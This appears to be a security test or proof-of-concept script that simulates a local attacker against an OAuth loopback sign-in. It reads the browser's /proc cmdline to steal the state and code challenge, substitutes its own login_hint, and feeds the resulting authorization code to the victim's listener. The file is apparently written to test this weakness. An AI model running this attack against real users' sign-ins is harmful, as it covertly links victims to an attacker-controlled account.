"""Another local user during a sign-in, as an attacker would play it: reads
the address the browser was started with from /proc/<pid>/cmdline, signs in
at the authorization server to an account of their own with the same state
and code challenge, and hands the code that comes back to the listener.

Arguments: the browser's pid, the account. Prints the listener's HTTP status.
"""

import http.client
import sys
import urllib.parse


def get(url):
    parts = urllib.parse.urlsplit(url)
    connection = http.client.HTTPConnection(parts.hostname, parts.port, timeout=10)
    connection.request("GET", parts.path + ("?" + parts.query if parts.query else ""))
    answer = connection.getresponse()
    answer.read()
    connection.close()
    return answer.status, answer.getheader("Location")


def main():
    pid, account = sys.argv[1], sys.argv[2]
    with open("/proc/%s/cmdline" % pid, "rb") as cmdline:
        arguments = cmdline.read().split(b"\0")
    url = next(a.decode("ascii") for a in arguments if b"code_challenge=" in a)
    parts = urllib.parse.urlsplit(url)
    query = [(n, v) for n, v in urllib.parse.parse_qsl(parts.query) if n != "login_hint"]
    query.append(("login_hint", account))
    _, location = get(urllib.parse.urlunsplit(parts._replace(query=urllib.parse.urlencode(query))))
    status, _ = get(location)
    print(status)


if __name__ == "__main__":
    sys.exit(main())
